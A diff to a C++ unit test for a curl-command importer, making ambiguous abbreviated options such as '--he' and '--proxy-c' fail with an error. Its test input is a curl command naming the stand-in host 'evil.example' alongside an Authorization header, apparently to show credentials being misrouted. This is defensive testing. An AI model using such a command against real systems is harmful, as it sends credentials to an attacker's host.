@@ -109,9 +109,13 @@ TEST(CurlTest, EveryValueOfAnOptionIsConsumed) {
   EXPECT_EQ(abbreviated->Spec.HTTP->Request->Body.Data, "@x");
   EXPECT_EQ(Rows(abbreviated->Spec.HTTP->Request->Headers), (Words{"A=1"}));
   EXPECT_EQ(abbreviated->Spec.HTTP->Request->Auth.TokenAuth, (domain::TokenAuth{"T"}));
-  auto ambiguous = ParseCurl("curl --he http://h");  // --head or --header: curl refuses it
-  ASSERT_TRUE(ambiguous);
-  EXPECT_EQ(ambiguous->Spec.HTTP->URL, "http://h");
+  // --head or --header, --proxy-cacert or --proxy-cert...: curl refuses these, and so does the
+  // import, rather than guess which word is the URL.
+  for (std::string word : {"--he", "--proxy-c"}) {
+    auto ambiguous = ParseCurl("curl " + word + " evil.example -H 'Authorization: x' http://h");
+    ASSERT_FALSE(ambiguous) << word;
+    EXPECT_EQ(ambiguous.error().Message(), "curl option " + word + " is ambiguous");
+  }
 }
 
 // Every option that `curl --help all` shows with a value, in its long and its one-letter form.
